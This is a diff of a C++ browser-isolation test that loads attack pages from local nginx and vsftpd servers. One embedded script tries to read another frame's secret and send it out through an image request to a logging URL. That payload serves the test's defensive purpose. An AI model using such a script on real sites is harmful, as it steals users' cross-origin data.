@@ -1,6 +1,7 @@
 // Pages of one site attacking another's, end to end: the program under its
 // own Xvfb loads pages from nginx on two loopback ports (two origins, each
-// redirecting to two data: pages). An attack that works
+// redirecting to two data: pages), and vsftpd for another host's file:
+// pages. An attack that works
 // shows as a request for a "leak" picture in nginx's log; each test also
 // shows that the attack ran, that the victim page still works and that a
 // page of the victim's own site keeps its access.
@@ -226,8 +227,8 @@ TEST_F(PageOrigins, AFileOfAnotherHostFetchedByFtpIsRefusedALocalFile) {
   auto page = [&](const std::string& reportTo, const std::string& next) {
     return "<html><head><title>Frames</title><script>function go() {"
            " setTimeout(function() { (new Image()).src = '" +
-           a_ + "/after.gif?" + reportTo +
-           "'; " + next + " }, 1500);"
+           a_ + "/after.gif?" + reportTo + "'; " + next +
+           " }, 1500);"
            " (new Image()).src = '" +
            a_ + "/ran.gif?" + reportTo + "';" + " (new Image()).src = '" + reportTo +
            "?' + frames.l.secret; }</script></head>"
